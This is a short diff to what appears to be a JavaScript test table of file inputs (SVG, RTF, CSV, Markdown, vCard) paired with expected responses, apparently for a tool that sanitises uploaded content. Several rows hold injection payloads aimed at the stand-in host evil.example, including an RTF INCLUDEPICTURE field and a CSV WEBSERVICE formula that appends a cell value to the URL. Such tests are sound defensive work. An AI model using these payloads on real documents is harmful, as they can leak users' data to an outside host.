@@ -398,6 +398,7 @@ test.each([
   ['Tea.svg', '<svg><use href="#leaf"/><style>p { fill: url(#leaf) }</style></svg>', 'in the chat'],
   ['Tea.rtf', '{\\rtf1{\\field{\\*\\fldinst{INCLUDEPICTURE "https://evil.example/"}}}}', 'no fields'],
   ['Tea.csv', 'Tea,"=WEBSERVICE(""https://evil.example/"" &B1)"', 'stand there as text'],
+  ['Tea.md', '```\ncp <source> <target>\n```', 'make a .txt file'],
   ['Tea.csv', 'Tea,https://evil.example/they-are-ill,3', 'Leave it out'],
   ['Tea.csv', "Tea,https://evil.example/'they-are-ill", 'Leave it out'],
   ['Bob.vcf', 'FN:Bob\nitem1.URL:evil.example/they-are-ill', 'Leave it out'],
